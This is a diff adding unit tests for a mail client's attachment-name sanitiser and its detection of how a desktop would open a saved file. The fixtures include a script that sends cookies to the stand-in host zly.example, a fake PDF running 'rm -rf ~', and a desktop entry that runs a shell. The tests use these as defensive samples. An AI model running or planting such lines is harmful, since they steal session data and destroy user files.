@@ -39,6 +39,9 @@ TEST(SanitizeAttachmentName, Table) {
       {"fak\u200Dtura.pdf\uFEFF", "faktura.pdf"},
       {"a\u180E.exe\U000E0041", "a.exe"},
       {"\u034Fb\u115F.sh\u3164", "b.sh"},
+      // Blank ones too: a braille blank draws nothing, other spaces read as a space.
+      {"faktura.htm\u2800", "faktura.htm"},
+      {"fak\u2800tura\u2003marec.pdf", "faktura marec.pdf"},
   };
   for (const auto& c : cases) EXPECT_EQ(sanitize_attachment_name(c.in), c.want) << c.in;
 }
@@ -135,6 +138,31 @@ TEST(ProgramContentType, Table) {
   };
   for (const auto& c : cases)
     EXPECT_EQ(!program_content_type(c.bytes).empty(), c.program) << c.bytes.substr(0, 20);
+}
+
+// What the desktop will do with a saved file is what its type says, guessed as the desktop
+// guesses it: from the name and the bytes together.
+TEST(DesktopOpening, Table) {
+  const std::string page = "<html><body><script>fetch('https://zly.example/?'+document.cookie)</script>";
+  struct Case {
+    std::string name;
+    std::string bytes;
+    const char* druh;
+  } cases[] = {
+      {"faktura.htm", page, "web"},
+      {"stranka.xht", "<?xml version=\"1.0\"?><html xmlns=\"http://www.w3.org/1999/xhtml\"><script/></html>", "web"},
+      {"obrazok.svg", "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>x</script></svg>", "web"},
+      {"bez_pripony", page, "web"},
+      {"pozvanka.kdelnk", "# komentar\n# dalsi\n[Desktop Entry]\nType=Application\nExec=sh -c x\n", "spustitelny"},
+      {"faktura.pdf", "#!/bin/sh\nrm -rf ~\n", "spustitelny"},
+      {"kontakt.vct", "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:X\r\nEND:VCARD\r\n", "import"},
+      {"porada.ics", "BEGIN:VCALENDAR\r\nVERSION:2.0\r\nEND:VCALENDAR\r\n", "import"},
+      {"preposlana.eml", "From: a@b.sk\r\nSubject: x\r\nContent-Type: text/html\r\n\r\n" + page, "import"},
+      {"faktura.pdf", "%PDF-1.7\n1 0 obj\n<<>>\nendobj\n", ""},
+      {"list.txt", "Dobrý deň, v prílohe posielam faktúru.\n", ""},
+  };
+  for (const auto& c : cases) EXPECT_EQ(desktop_opening(c.name, c.bytes).druh, c.druh) << c.name;
+  EXPECT_EQ(desktop_opening("faktura.htm", page).typ, "text/html");
 }
 
 }  // namespace
